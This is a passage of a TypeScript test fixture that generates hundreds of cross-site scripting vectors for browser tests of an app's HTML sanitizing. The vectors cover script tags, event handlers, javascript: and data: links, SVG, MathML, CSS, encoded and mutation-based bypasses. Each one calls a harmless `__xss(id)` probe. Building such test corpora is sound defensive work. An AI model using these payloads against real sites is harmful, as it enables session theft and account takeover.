/**
 * Hostile content for the browser tests: markup and links that try to run script or to
 * open a non-web address when the app draws or taps them.
 *
 * Every vector, were it to run, calls `__xss(id)` with its own number (a frame of its own
 * calls `parent.__xss(id)` or `top.__xss(id)`), so a test that defines `window.__xss`
 * before the app starts learns exactly which vector got through. Ids are plain integers:
 * they need no quoting in any context (attribute, script, URL).
 *
 * `isolate` marks vectors whose markup swallows whatever follows it (raw-text elements
 * left open, an unclosed quote or comment, <plaintext>). `articleChunks` puts each such
 * vector last in its chunk, so that no other vector of the chunk goes unexamined.
 */

export type MarkupKind =
  | 'script'
  | 'event_handler'
  | 'tag_handler'
  | 'img_variant'
  | 'link_scheme'
  | 'link_carrier'
  | 'svg'
  | 'mathml'
  | 'css'
  | 'broken_markup'
  | 'entities'
  | 'mutation'
  | 'template_noscript'
  | 'srcdoc'
  | 'meta_base'
  | 'clobbering';

/**
 * One piece of hostile markup with the number it reports under. `add` creates each record, so `id`
 * and the number inside `text` agree by construction; building one by hand would lose that
 * guarantee.
 */
export interface HostileVector {
  /**
   * Counts up from 1 in the order the vectors are added, so inserting a vector renumbers each
   * later vector and each link. Look vectors up through the record rather than writing a number
   * into a test.
   */
  readonly id: number;
  /**
   * A label for grouping and for reading a failure. `articleChunks` and `joinChunk` do not look at
   * it, so a new kind needs no change there.
   */
  readonly kind: MarkupKind;
  /**
   * Raw HTML, deliberately unbalanced in places. It has to reach the app exactly as written:
   * trimming it, escaping it or running it through a formatter would turn it into a different
   * vector.
   */
  readonly text: string;
  /**
   * Set per `add` or `addAll` call and false unless passed. It moves the vector to the end of a
   * chunk, because an open element or quote would turn the following vectors into plain text, and
   * they would then seem to pass without having been tried.
   */
  readonly isolate: boolean;
}

/**
 * One hostile value for a field that holds an address, as opposed to a piece of markup. Its id
 * comes from the same counter as the vectors' ids, so a number reported through `__xss` belongs to
 * one vector or one link, not to both.
 */
export interface HostileLink {
  readonly id: number;
  /**
   * For `other_scheme` the address carries no `__xss` call, so nothing is reported when it gets
   * through; such a link shows up as an address passed to `window.open`, or as an attribute found
   * by `auditDom`. The other kinds carry their number, some of them in encoded form.
   */
  readonly kind: 'javascript' | 'data' | 'vbscript' | 'other_scheme' | 'breakout' | 'encoded';
  /**
   * The field's value as it stands, without HTML escaping. Leading blanks, control characters and
   * quotes are part of the case and must survive until the app reads the field.
   */
  readonly url: string;
}

/**
 * Shared by `add` and `addLink` and raised once per entry. The `add` calls all run before the
 * first `addLink`, so the vectors take an unbroken run from 1 and the links continue right after
 * it.
 */
let nextId = 1;
/**
 * Filled while the module loads and then exported as the same array under a read-only type. It
 * must be complete before `ALL_IDS` is computed, because that list is a copy made once at the end
 * of the module.
 */
const vectors: HostileVector[] = [];
const links: HostileLink[] = [];

/**
 * Writes one entry from `x`, the ready call such as `__xss(7)`, and `n`, the bare number 7.
 * Builders use `n` when the call itself has to be spelled differently, as in `window['__x' +
 * 'ss'](7)`. `idsIn` finds only the plain spelling, so for those entries the record's `id` is the
 * dependable link between text and number.
 */
type Build = (x: string, n: number) => string;

/**
 * Takes the number first and hands it to the builder, so the text cannot carry another entry's id.
 * The first script entry, for example, becomes id 1 with the text `<script>__xss(1)</script>`.
 */
function add(kind: MarkupKind, build: Build, isolate = false): void {
  const id = nextId++;
  vectors.push({ id, kind, text: build(`__xss(${id})`, id), isolate });
}

/**
 * Adds the builders in array order, each under its own number. `isolate` applies to the whole
 * batch, which is why the markup that swallows what follows has a call of its own further down.
 */
function addAll(kind: MarkupKind, builds: readonly Build[], isolate = false): void {
  for (const build of builds) add(kind, build, isolate);
}

/**
 * The counterpart of `add` for address fields. A number is used up even when the builder ignores
 * both arguments, so ids stay unique although some links never mention theirs.
 */
function addLink(kind: HostileLink['kind'], build: Build): void {
  const id = nextId++;
  links.push({ id, kind, url: build(`__xss(${id})`, id) });
}

// A 1x1 GIF, so that onload handlers of images have something that loads.
const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7';

/** `__xss(n)` written out as HTML character references of every character. */
function decimalRefs(text: string): string {
  // Spreading the string walks it by code point, so a character outside the basic plane gives one
  // reference instead of two halves. The closing semicolon keeps a following digit out of the
  // reference: `(1)` becomes `&#40;&#49;&#41;`.
  return [...text].map((c) => `&#${c.codePointAt(0)};`).join('');
}
function hexRefs(text: string): string {
  // The same walk in base 16, so `j` becomes `&#x6a;`. The fallback to 0 only satisfies the type
  // checker, since a character produced by the spread is not empty.
  return [...text].map((c) => `&#x${(c.codePointAt(0) ?? 0).toString(16)};`).join('');
}
function percent(text: string): string {
  // Encodes plain letters too, which `encodeURIComponent` would leave alone: `j` becomes `%6a`.
  // The padding keeps two digits for codes below 16. This is proper percent-encoding for ASCII
  // only, as it writes the code point and not its UTF-8 bytes; the calls here pass ASCII.
  return [...text].map((c) => `%${(c.codePointAt(0) ?? 0).toString(16).padStart(2, '0')}`).join('');
}
function base64(text: string): string {
  // `Buffer` belongs to Node, so the texts are built in the test process and not in the page.
  // `__xss(1)` becomes `X194c3MoMSk=`, in which the number can no longer be read.
  return Buffer.from(text, 'utf8').toString('base64');
}

// ------------------------------------------------------------------------ script elements

addAll('script', [
  (x) => `<script>${x}</script>`,
  (x) => `<SCRIPT>${x}</SCRIPT>`,
  (x) => `<ScRiPt>${x}</sCrIpT>`,
  (x) => `<script type="text/javascript">${x}</script>`,
  (x) => `<script type="module">${x}</script>`,
  (x) => `<script defer>${x}</script>`,
  (x) => `<script async>${x}</script>`,
  (x) => `<script\n>${x}</script\n>`,
  (x) => `<script/x>${x}</script>`,
  (x) => `<script >${x}</script >`,
  (x) => `<script src="data:text/javascript,${x}"></script>`,
  (x) => `<script src="data:text/javascript;base64,${base64(x)}"></script>`,
  (x) => `<script src="javascript:${x}"></script>`,
  (x) => `<script>eval('${x}')</script>`,
  (x) => `<script>setTimeout('${x}', 0)</script>`,
  (_x, n) => `<script>window['__x' + 'ss'](${n})</script>`,
  (_x, n) => `<script>Function('__xss(${n})')()</script>`,
  (x) => `<scr<script>ipt>${x}</scr</script>ipt>`,
  (x) => `<<script>${x}//<</script>`,
  (x) => `<script>/*</script><script>${x}</script>`,
  (x) => `<script>${x}<!--</script>`,
  (x) => `"><script>${x}</script>`,
  (x) => `'><script>${x}</script>`,
  (x) => `</title><script>${x}</script>`,
  (x) => `</textarea><script>${x}</script>`,
  (x) => `</style><script>${x}</script>`,
  (x) => `</script><script>${x}</script>`,
  (x) => `<div><script>${x}</script></div>`,
  (x) => `<script>/*-->*/${x}</script>`,
  (x) => `<script for=window event=onload>${x}</script>`,
  (x) => `<script>document.write('<img src=x onerror=${x}>')</script>`,
]);

// ------------------------------------------------------------- event handlers, one per event

const AUTO_EVENTS = [
  'onerror',
  'onload',
  'onfocus',
  'onfocusin',
  'onblur',
  'onanimationstart',
  'onanimationend',
  'onanimationiteration',
  'ontransitionend',
  'ontransitionrun',
  'ontransitionstart',
  'ontoggle',
  'onbeforetoggle',
  'oncontentvisibilityautostatechange',
  'onscroll',
  'onscrollend',
  'onresize',
  'onpageshow',
  'onhashchange',
  'onpopstate',
  'onmessage',
  'onbegin',
  'onend',
  'onrepeat',
  'onstart',
  'onfinish',
  'onsearch',
  'oninvalid',
  'onsecuritypolicyviolation',
];
/**
 * Events that normally need a pointer, a key or another act of the user, so a test has to act on
 * the drawn element to set them off. The loop below joins both lists; their order decides the
 * numbers, `onerror` getting 32 and `onclick` 61.
 */
const TOUCH_EVENTS = [
  'onclick',
  'ondblclick',
  'onauxclick',
  'oncontextmenu',
  'onmousedown',
  'onmouseup',
  'onmouseover',
  'onmouseenter',
  'onmousemove',
  'onpointerdown',
  'onpointerup',
  'onpointerover',
  'onpointerenter',
  'onpointerrawupdate',
  'ontouchstart',
  'ontouchend',
  'ongotpointercapture',
  'onselectstart',
  'oncopy',
  'onbeforeinput',
  'oninput',
  'onkeydown',
  'onwheel',
];
// One vector per event, so a reported number names the handler that got through. Not each of these
// events can fire on a `div`, but `auditDom` reports any attribute whose name starts with `on`, so
// a surviving handler is found even when it stays silent.
for (const event of [...AUTO_EVENTS, ...TOUCH_EVENTS]) {
  // The extra attributes give the handler a chance to fire unaided: `tabindex` with `autofocus`
  // for focus events, and the style for visibility, transition and animation events. The visible
  // text, such as `tap onclick`, gives a test something to find and tap.
  add(
    'event_handler',
    (x) =>
      `<div ${event}="${x}" tabindex="0" autofocus style="content-visibility:auto;transition:color 1ms;animation:spin 1ms">` +
      `tap ${event}</div>`,
  );
}

// --------------------------------------------------------- handlers on many kinds of element

const TAGS = [
  'a',
  'abbr',
  'article',
  'aside',
  'b',
  'bdo',
  'blockquote',
  'body',
  'button',
  'canvas',
  'center',
  'code',
  'details',
  'dialog',
  'dl',
  'em',
  'fieldset',
  'figure',
  'font',
  'footer',
  'h1',
  'h6',
  'header',
  'i',
  'label',
  'legend',
  'li',
  'mark',
  'marquee',
  'menu',
  'nav',
  'ol',
  'p',
  'pre',
  'q',
  's',
  'section',
  'small',
  'span',
  'strong',
  'sub',
  'summary',
  'sup',
  'table',
  'td',
  'time',
  'u',
  'ul',
  'video',
  'audio',
  'picture',
  'html',
  'frameset',
  'input',
  'select',
  'textarea',
  'keygen',
  'isindex',
  'xss',
  'custom-element',
];
// Here the element varies and the handlers stay the same, which catches a filter that cleans
// attributes on some tags only. The numbers start at 84 with `a`, after the 31 script entries and
// the 52 event entries.
for (const tag of TAGS) {
  // All eight handlers share one number, so a report names the tag but not the event, and the same
  // number may be recorded several times. `open` lets `details` and `dialog` show their content,
  // and `autofocus` with `tabindex` invites the focus handler.
  add(
    'tag_handler',
    (x) =>
      `<${tag} onclick="${x}" onfocus="${x}" onmouseover="${x}" onpointerdown="${x}" onload="${x}" ` +
      `onerror="${x}" ontoggle="${x}" onstart="${x}" autofocus tabindex="1" open>tap ${tag}</${tag}>`,
  );
}

// -------------------------------------------------------------------- image tag variations

addAll('img_variant', [
  (x) => `<img src=x onerror=${x}>`,
  (x) => `<img src="x" onerror="${x}">`,
  (x) => `<IMG SRC=x ONERROR=${x}>`,
  (x) => `<img/src=x/onerror=${x}>`,
  (x) => `<img src=x onerror\n=${x}>`,
  (x) => `<img src onerror=${x}>`,
  (x) => `<img src=x onerror="javascript:${x}">`,
  (x) => `<img src="${GIF}" onload="${x}">`,
  (x) => `<image src=x onerror=${x}>`,
  (x) => `<img src=x:y onerror=${x}>`,
  (x) => `<img src=\`x\`onerror=${x}>`,
  (x) => `<img/onerror=${x} src=x>`,
  (x) => `<img\tsrc=x\tonerror=${x}>`,
  (x) => `<img\fsrc=x\fonerror=${x}>`,
  (x) => `<img\rsrc=x\ronerror=${x}>`,
  (x) => `<img src=x onerror=${x} /`,
  (_x, n) => `<img src=x onerror=\\u005f_xss(${n})>`,
  (_x, n) => `<img src=x onerror="window['__x'+'ss'](${n})">`,
  (_x, n) => `<img src=x onerror="[${n}].find(__xss)">`,
  (_x, n) => `<img src=x onerror="top['__xss'](${n})">`,
  (x) => `<img src="x" alt="x" title="y" onerror="${x}" loading="eager">`,
  (x) => `<img src=x onerror=${x} loading=lazy>`,
  (x) => `<img src="//0.0.0.0:1/x.png" onerror="${x}">`,
  (x) => `<picture><source srcset="x"><img src=x onerror=${x}></picture>`,
  (x) => `<video><source onerror="${x}"></video>`,
  (x) => `<audio src=x onerror=${x}></audio>`,
  (x) => `<video src=x onerror=${x}></video>`,
  (x) => `<video poster=x onerror=${x}></video>`,
  (x) => `<input type=image src=x onerror=${x}>`,
  (x) => `<object data=x onerror=${x}></object>`,
  (x) => `<body onload=${x}>`,
  (x) => `<body onpageshow=${x}>`,
  (x) => `<iframe onload=${x}></iframe>`,
  (x) => `<style onload=${x}></style>`,
  (x) => `<link rel=stylesheet href=x onerror=${x}>`,
  (x) => `<track src=x onerror=${x}>`,
  (x) => `<embed src=x onerror=${x}>`,
  (x) => `<details open ontoggle=${x}>`,
  (x) => `<marquee onstart=${x}>x</marquee>`,
  (x) => `<input autofocus onfocus=${x}>`,
  (x) => `<select autofocus onfocus=${x}></select>`,
  (x) => `<textarea autofocus onfocus=${x}></textarea>`,
  (x) => `<keygen autofocus onfocus=${x}>`,
  (x) => `<a id=x tabindex=1 onfocus=${x}></a>`,
]);

// --------------------------------------------------------------- script addresses in links

const SCHEME_VARIANTS: readonly Build[] = [
  (x) => `javascript:${x}`,
  (x) => `JAVASCRIPT:${x}`,
  (x) => `JaVaScRiPt:${x}`,
  (x) => ` javascript:${x}`,
  (x) => `\tjavascript:${x}`,
  (x) => `\njavascript:${x}`,
  (x) => `java\tscript:${x}`,
  (x) => `java\nscript:${x}`,
  (x) => `java\rscript:${x}`,
  (x) => `\u0001javascript:${x}`,
  (x) => `\u001fjavascript:${x}`,
  (x) => `javascript://%0a${x}`,
  (x) => `javascript://comment%0d%0a${x}`,
  (x) => `javascript:${percent(x)}`,
  (x) => `javascript:void(${x})`,
  (x) => `javascript:/**/${x}`,
  (x) => `javascript:${x}//https://example.com/`,
  (x) => `javascript:'<img src=x onerror=${x}>'`,
  (x) => `data:text/html,<script>${x}</script>`,
  (x) => `data:text/html;base64,${base64(`<script>${x}</script>`)}`,
  (x) => `DATA:text/html,<img src=x onerror=${x}>`,
  (x) => `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${x}"/>`,
  (x) => `data:application/xhtml+xml,<html xmlns="http://www.w3.org/1999/xhtml"><script>${x}</script></html>`,
  (x) => `vbscript:${x}`,
  (_x, n) => `vbscript:msgbox(${n})`,
];
// The same spellings serve twice: here inside an anchor, and near the end of the file as bare
// field values. An entry added to `SCHEME_VARIANTS` therefore yields one vector and one link, each
// with its own number.
for (const scheme of SCHEME_VARIANTS) {
  // One of the `data:` variants contains double quotes, which would end the `href` early and leave
  // a harmless fragment. The parser turns `&quot;` back into a quote, so the attribute's value is
  // the variant exactly as written. Blanks and control characters are left raw, because browsers
  // drop them from the start of an address, and tabs and line breaks anywhere in it.
  add('link_scheme', (x, n) => `<a href="${scheme(x, n).replace(/"/g, '&quot;')}">tap link</a>`);
}

/**
 * The result, such as `javascript:__xss(5)`, holds no blank, quote or angle bracket, so it can
 * stand in an unquoted attribute as well as a quoted one. Keep it that way, or the unquoted
 * entries below would break apart.
 */
const JS = (x: string) => `javascript:${x}`;
// The scheme stays plain and the element or attribute that carries it changes. A script address in
// a frame runs in that frame's window, hence the call rewritten to `parent.__xss`. The entry that
// ties a button to a separate form puts `n` into the form's id, so the button still finds its own
// form among the other vectors of an article.
addAll('link_carrier', [
  (x) => `<a href=${JS(x)}>tap</a>`,
  (x) => `<a href='${JS(x)}' target=_self>tap</a>`,
  (x) => `<a href="${JS(x)}" download>tap</a>`,
  (x) => `<a href="#" onclick="${x}">tap</a>`,
  (x) => `<iframe src="${JS(x.replace('__xss', 'parent.__xss'))}"></iframe>`,
  (x) => `<frameset><frame src="${JS(x.replace('__xss', 'parent.__xss'))}"></frameset>`,
  (x) => `<embed src="${JS(x)}">`,
  (x) => `<object data="${JS(x)}"></object>`,
  (x) => `<object type="text/html" data="data:text/html,<script>parent.${x}</script>"></object>`,
  (x) => `<form action="${JS(x)}"><button>tap</button></form>`,
  (x) => `<form><button formaction="${JS(x)}">tap</button></form>`,
  (x) => `<form><input type=submit formaction="${JS(x)}" value=tap></form>`,
  (x, n) => `<form id=f${n}></form><button form=f${n} formaction="${JS(x)}">tap</button>`,
  (x) => `<isindex action="${JS(x)}" type=image>`,
  (x) => `<img src=x usemap=#m><map name=m><area href="${JS(x)}" shape=default></map>`,
  (x) => `<map name=m2><area href="${JS(x)}" shape=rect coords="0,0,200,200"></map>`,
  (x) => `<img src="${JS(x)}">`,
  (x) => `<img dynsrc="${JS(x)}" lowsrc="${JS(x)}">`,
  (x) => `<video poster="${JS(x)}"></video>`,
  (x) => `<table background="${JS(x)}"><tr><td>x</td></tr></table>`,
  (x) => `<blockquote cite="${JS(x)}">tap</blockquote>`,
  (x) => `<a href="https://example.com/" ping="${JS(x)}">tap</a>`,
  (x) => `<svg><a xlink:href="${JS(x)}"><text x="20" y="20">tap</text></a></svg>`,
  (x) => `<svg><a href="${JS(x)}"><rect width="100" height="40"/></a></svg>`,
  (x) => `<math href="${JS(x)}">tap</math>`,
  (x) => `<math><mi xlink:href="${JS(x)}">tap</mi></math>`,
  (x) => `<link rel=import href="data:text/html,<script>${x}</script>">`,
  (x) => `<link rel=preload as=script href="data:text/javascript,${x}">`,
  (x) => `<a href="${JS(x)}"><img src="${GIF}" alt="tap"></a>`,
  (x) => `<button onclick="${x}">tap</button>`,
]);

// ---------------------------------------------------------------------------------- SVG

addAll('svg', [
  (x) => `<svg onload=${x}>`,
  (x) => `<svg/onload=${x}>`,
  (x) => `<svg><script>${x}</script></svg>`,
  (_x, n) => `<svg><script>&#95;&#95;xss(${n})</script></svg>`,
  (x) => `<svg><script href="data:,${x}"/></svg>`,
  (x) => `<svg><script xlink:href="data:,${x}"></script></svg>`,
  (x) => `<svg><animate onbegin=${x} attributeName=x dur=1ms>`,
  (x) => `<svg><set onbegin=${x} attributeName=x to=1>`,
  (x) => `<svg><animatetransform onbegin=${x} attributeName=transform>`,
  (x) => `<svg><discard onbegin=${x}>`,
  (x) => `<svg><a><animate attributeName=href values="javascript:${x}"/><text x=20 y=20>tap</text></a></svg>`,
  (x) =>
    `<svg><a id=s1><text x=20 y=20>tap</text></a><set href=#s1 attributeName=href to="javascript:${x}"/></svg>`,
  (x) => `<svg><image href=x onerror=${x}></svg>`,
  (x) => `<svg><image xlink:href=x onerror=${x}></svg>`,
  (x) => `<svg><foreignObject><img src=x onerror=${x}></foreignObject></svg>`,
  (x) => `<svg><foreignObject><iframe srcdoc="<script>parent.${x}</script>"></iframe></foreignObject></svg>`,
  (x) => `<svg><style>@import 'javascript:${x}';</style></svg>`,
  (x) => `<svg><style><img src=x onerror=${x}></style></svg>`,
  (x) =>
    `<svg><use href="data:image/svg+xml,<svg id='u' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${x}'/></svg>#u"/></svg>`,
  (x) => `<svg><desc><![CDATA[</desc><script>${x}</script>]]></svg>`,
  (x) => `<svg><title><img src=x onerror=${x}></title></svg>`,
  (x) => `<svg><rect width=100 height=100 onmouseover=${x} onclick=${x}/></svg>`,
  (x) => `<svg><circle r=40 onpointerdown=${x}></circle></svg>`,
  (x) => `<svg onresize=${x}></svg>`,
  (x) => `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${x}</handler></svg>`,
  (x) => `<svg><feImage href="javascript:${x}"/></svg>`,
  (x) => `<svg><iframe src="javascript:parent.${x}"></iframe></svg>`,
  (x) => `<svg><x><style><img src=x onerror=${x}></style></x></svg>`,
  (x) => `<svg><![CDATA[><img src=x onerror=${x}>]]></svg>`,
  (x) => `<svg xmlns="http://www.w3.org/2000/svg"><g onload="${x}"></g></svg>`,
]);

// ------------------------------------------------------------------------------- MathML

addAll('mathml', [
  (x) => `<math><mtext><table><mglyph><style><img src=x onerror=${x}>`,
  (x) => `<math><mtext><h1><a><img src=x onerror=${x}></a></h1></mtext></math>`,
  (x) => `<math><annotation-xml encoding="text/html"><img src=x onerror=${x}></annotation-xml></math>`,
  (x) =>
    `<math><semantics><annotation-xml encoding="application/xhtml+xml"><style><img src=x onerror=${x}></style></annotation-xml></semantics></math>`,
  (x) => `<math><mi><style><img src=x onerror=${x}></style></mi></math>`,
  (x) => `<math><maction actiontype="statusline#x" xlink:href="javascript:${x}">tap</maction></math>`,
  (x) => `<math><mtext><img src=x onerror=${x}></mtext></math>`,
  (x) => `<math><mglyph src=x onerror=${x}></mglyph></math>`,
  (x) => `<math onclick=${x}><mi>tap</mi></math>`,
  (x) => `<math><script>${x}</script></math>`,
  (x) => `<math><mtext><script>${x}</script></mtext></math>`,
  (x) => `<math><malignmark><style><img src=x onerror=${x}>`,
]);

// ---------------------------------------------------------------------------------- CSS

addAll('css', [
  (x) => `<div style="background:url(javascript:${x})">x</div>`,
  (x) => `<div style="background-image:url('javascript:${x}')">x</div>`,
  (x) => `<div style="width:expression(${x})">x</div>`,
  (x) => `<div style="x:\\65xpression(${x})">x</div>`,
  (x) => `<div style="xss:expr/**/ession(${x})">x</div>`,
  (x) => `<div style="behavior:url(javascript:${x})">x</div>`,
  (x) => `<div style="-moz-binding:url(javascript:${x})">x</div>`,
  (x) => `<div style="list-style-image:url(javascript:${x})">x</div>`,
  (x) => `<div style="content:url(javascript:${x})">x</div>`,
  (x) => `<div style="background:url(&#106;avascript:${x})">x</div>`,
  (x) => `<div style="background:url(&quot;javascript:${x}&quot;)">x</div>`,
  (x) => `<style>@import "javascript:${x}";</style>`,
  (x) => `<style>body{background:url("javascript:${x}")}</style>`,
  (x) => `<style>*{x:expression(${x})}</style>`,
  (x) => `<style>@import url(data:text/css,*{x:expression(${x})});</style>`,
  (x) => `<link rel=stylesheet href="javascript:${x}">`,
  (x) => `<link rel=stylesheet href="data:text/css,body{background:url(javascript:${x})}">`,
  (x) => `<div style="content-visibility:auto" oncontentvisibilityautostatechange="${x}">x</div>`,
  (x) => `<div style="transition:outline 1ms" ontransitionrun="${x}" tabindex=0 autofocus>x</div>`,
  (x) =>
    `<div style="position:fixed;inset:0;z-index:2147483647;background:red" onclick="${x}">cover the page</div>`,
  (x) =>
    `<div style="background:url('data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22${x}%22/>')">x</div>`,
  (x) => `<img src=x style="x:expression(${x})">`,
  (x) => `<p style="font-family:'</style><script>${x}</script>'">x</p>`,
  (x) => `<div style="}</style><img src=x onerror=${x}>">x</div>`,
  (x) => `<span style=";x:url(javascript:${x})!important">x</span>`,
]);

// ----------------------------------------------------------------- broken and nested markup

addAll('broken_markup', [
  (x) => `<<img src=x onerror=${x}>>`,
  (x) => `<img """><script>${x}</script>">`,
  (x) => `<div<img src=x onerror=${x}>>`,
  (x) => `<p <img src=x onerror=${x}>`,
  (x) => `<b><i><u><img src=x onerror=${x}></b></i>`,
  (x) => `<table><tr><td><img src=x onerror=${x}></table>`,
  (x) => `<table><img src=x onerror=${x}></table>`,
  (x) => `<table><tr><script>${x}</script></tr></table>`,
  (x) => `<select><img src=x onerror=${x}></select>`,
  (x) => `<select><template><img src=x onerror=${x}></template></select>`,
  (x) => `<a href="https://example.com/"><a href="javascript:${x}">tap</a></a>`,
  (x) => `<!--><img src=x onerror=${x}>-->`,
  (x) => `<!-- --!><img src=x onerror=${x}>-->`,
  (x) => `<![CDATA[<img src=x onerror=${x}>]]>`,
  (x) => `<?xml ?><img src=x onerror=${x}>`,
  (x) => `</br style=x onmouseover=${x}>`,
  (x) => `</p onclick=${x}>`,
  (x) => `<a href="javascript:${x}"<b>tap</b>`,
  (x) => `<div title="a"onclick="${x}">tap</div>`,
  (x) => `<div title='a'onmouseover='${x}'>tap</div>`,
  (x) => `<img src=x onerror="${x}"onload="${x}">`,
  (x) => `<ul><li><ul><li><img src=x onerror=${x}></ul></li>`,
  (x) => `<form><form><img src=x onerror=${x}></form></form>`,
  (x) => `<p><div><img src=x onerror=${x}></p></div>`,
  (x) => `<img src=x onerror=${x} x="`,
  (x) => `<textarea><img src=x onerror=${x}></textarea>`,
  (x) => `<title><img src=x onerror=${x}></title>`,
  (x) => `<xmp><img src=x onerror=${x}></xmp>`,
  (x) => `<noembed><img src=x onerror=${x}></noembed>`,
  (x) => `<noframes><img src=x onerror=${x}></noframes>`,
  (x) => `<iframe><img src=x onerror=${x}></iframe>`,
  (x) => `<style><img src=x onerror=${x}></style>`,
]);
// Each of these opens a raw-text element, a comment or a quoted value and does not close it, so
// the parser takes the rest of the article as its content. The final `true` marks them as
// isolated. Without it `articleChunks` could place other vectors behind them, and those would no
// longer be parsed as markup.
addAll(
  'broken_markup',
  [
    (x) => `<plaintext><img src=x onerror=${x}>`,
    (x) => `<textarea><img src=x onerror=${x}>`,
    (x) => `<title><img src=x onerror=${x}>`,
    (x) => `<xmp><img src=x onerror=${x}>`,
    (x) => `<style><img src=x onerror=${x}>`,
    (x) => `<iframe><img src=x onerror=${x}>`,
    (x) => `<noscript><img src=x onerror=${x}>`,
    (x) => `<!-- <img src=x onerror=${x}>`,
    (x) => `<img src="x onerror=${x}>`,
    (x) => `<a href='javascript:${x}>tap`,
    (x) => `<script>${x}`,
  ],
  true,
);

// -------------------------------------------------------------------- character references

addAll('entities', [
  (x) => `&lt;script&gt;${x}&lt;/script&gt;`,
  (x) => `&#60;img src=x onerror=${x}&#62;`,
  (x) => `&#x3C;img src=x onerror=${x}&#x3E;`,
  (x) => `&amp;lt;img src=x onerror=${x}&amp;gt;`,
  (x) => `<a href="${decimalRefs(`javascript:${x}`)}">tap</a>`,
  (x) => `<a href="${hexRefs(`javascript:${x}`)}">tap</a>`,
  (x) =>
    `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${x}">tap</a>`,
  (x) => `<a href="jav&#x09;ascript:${x}">tap</a>`,
  (x) => `<a href="jav&#x0A;ascript:${x}">tap</a>`,
  (x) => `<a href="jav&#x0D;ascript:${x}">tap</a>`,
  (x) => `<a href="&#14;javascript:${x}">tap</a>`,
  (x) => `<a href="&#x20;javascript:${x}">tap</a>`,
  (x) => `<a href="javascript&#58;${x}">tap</a>`,
  (x) => `<a href="javascript&colon;${x}">tap</a>`,
  (x) => `<a href="&Tab;javascript:${x}">tap</a>`,
  (x) => `<a href="&NewLine;javascript:${x}">tap</a>`,
  (x) => `<a href="java&Tab;script:${x}">tap</a>`,
  (x) => `<a href="j&#97;vascript:${x}">tap</a>`,
  (_x, n) => `<img src=x onerror="&#x5F;&#x5F;xss(${n})">`,
  (_x, n) => `<img src=x onerror=&#95;&#95;xss&lpar;${n}&rpar;>`,
  (x) => `<img src=x onerror="${decimalRefs(x)}">`,
  (x) => `%3Cscript%3E${x}%3C%2Fscript%3E`,
  (x) => `%3Cimg%20src%3Dx%20onerror%3D${x}%3E`,
  (x) => `\\u003cscript\\u003e${x}\\u003c/script\\u003e`,
  (x) => `\\x3cimg src=x onerror=${x}\\x3e`,
  (x) => `+ADw-script+AD4-${x}+ADw-/script+AD4-`,
  (x) => `<a href="data:text/html;base64,${base64(`<script>${x}</script>`)}">tap</a>`,
  (x) => `<object data="data:text/html;base64,${base64(`<script>parent.${x}</script>`)}"></object>`,
  (x) => `&lt;a href="javascript:${x}"&gt;tap&lt;/a&gt;`,
  (x) => `<div title="&quot;&gt;&lt;img src=x onerror=${x}&gt;">x</div>`,
]);

// ----------------------------------------------------------------------- mutation patterns

addAll('mutation', [
  (x) => `<noscript><p title="</noscript><img src=x onerror=${x}>"></noscript>`,
  (x) => `<svg></p><style><a id="</style><img src=1 onerror=${x}>">`,
  (x) => `<svg><p><style><a id="</style><img src=1 onerror=${x}>">`,
  (x) =>
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${x}&gt;">`,
  (x) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${x}>`,
  (x) =>
    `<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><style><a title="</style><img src='#' onerror='${x}'>">`,
  (x) =>
    `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${x} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  (x) => `<listing>&lt;img src=x onerror=${x}&gt;</listing>`,
  (x) => `<xmp><p title="</xmp><img src=x onerror=${x}>"></xmp>`,
  (x) => `<textarea><p title="</textarea><img src=x onerror=${x}>"></textarea>`,
  (x) => `<noembed><img title="</noembed><img src onerror=${x}>"></noembed>`,
  (x) => `<noframes><img title="</noframes><img src onerror=${x}>"></noframes>`,
  (x) => `<iframe><img title="</iframe><img src onerror=${x}>"></iframe>`,
  (x) => `<title><img title="</title><img src onerror=${x}>"></title>`,
  (x) => `<style><style/><img src=x onerror=${x}>`,
  (x) => `<table><td><svg><foreignObject><img src=x onerror=${x}></foreignObject></svg></td></table>`,
  (x) => `<svg><style>&lt;img src=x onerror=${x}&gt;</style></svg>`,
  (x) => `<a title="</noscript><img src=x onerror=${x}>">tap</a>`,
  (x) => `<img alt="<x" title="/><img src=x onerror=${x}>">`,
  (x) => `<div id="1"><form id="mx"></form><button form="mx" formaction="javascript:${x}">tap</button></div>`,
  (x) =>
    `<svg><foreignobject><p><style><p title="</style><img src=x onerror=${x}>"></p></style></p></foreignobject></svg>`,
  (x) =>
    `<math><mtext><table><mglyph><svg><style><img src=x onerror=${x}></style></svg></mglyph></table></mtext></math>`,
]);

// -------------------------------------------------------------------- template and noscript

addAll('template_noscript', [
  (x) => `<template><img src=x onerror=${x}></template>`,
  (x) => `<template><script>${x}</script></template>`,
  (x) => `<template><style></template><img src=x onerror=${x}>`,
  (x) => `<noscript><img src=x onerror=${x}></noscript>`,
  (x) => `<noscript><style></noscript><img src=x onerror=${x}>`,
  (x) => `<noscript><!--</noscript><img src=x onerror=${x}>-->`,
  (x) => `<div><template shadowrootmode="open"><img src=x onerror=${x}></template></div>`,
  (x) => `<div><template shadowrootmode="closed"><script>${x}</script></template></div>`,
  (x) => `<div><template shadowroot="open"><svg onload=${x}></svg></template></div>`,
  (x) => `<template id=t><img src=x onerror=${x}></template><div is=t></div>`,
  (x) => `<slot onslotchange=${x}></slot>`,
  (x) => `<template><template><img src=x onerror=${x}></template></template>`,
]);

// --------------------------------------------------------------------------------- srcdoc

addAll('srcdoc', [
  (x) => `<iframe srcdoc="<script>parent.${x}</script>"></iframe>`,
  (x) => `<iframe srcdoc="&lt;img src=x onerror=parent.${x}&gt;"></iframe>`,
  (x) => `<iframe srcdoc="<svg onload=top.${x}>"></iframe>`,
